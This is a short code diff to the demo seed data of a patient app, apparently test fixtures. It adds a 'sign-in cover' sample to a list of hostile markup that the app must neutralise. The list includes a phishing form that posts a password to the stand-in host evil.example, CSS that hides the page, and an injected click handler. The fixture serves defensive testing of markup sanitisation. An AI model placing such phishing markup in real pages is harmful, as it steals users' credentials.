@@ -1,6 +1,7 @@
 import { SANDBOX_OTHER_PRACTICE_ID, SANDBOX_PRACTICE_ID } from '../appSettings';
 import { DEMO_PATIENTS } from './accounts';
 import type { SeedContext } from './context';
+import { SIGN_IN_COVER } from './hostile';
 
 // Demo useful information and announcements. The pages carry real markup and,
 // in "Using the Patient App" and the portal announcement, hostile markup that
@@ -50,6 +51,7 @@ export const HOSTILE_MARKUP = [
   `<form action="https://evil.example/steal"><input name="password" placeholder="Confirm your password"></form>`,
   `<style>body { display: none; }</style>`,
   `<div onclick="window.__hostile && window.__hostile('click')">Tap here for help</div>`,
+  SIGN_IN_COVER,
 ].join('\n');
 
 interface DemoPage {
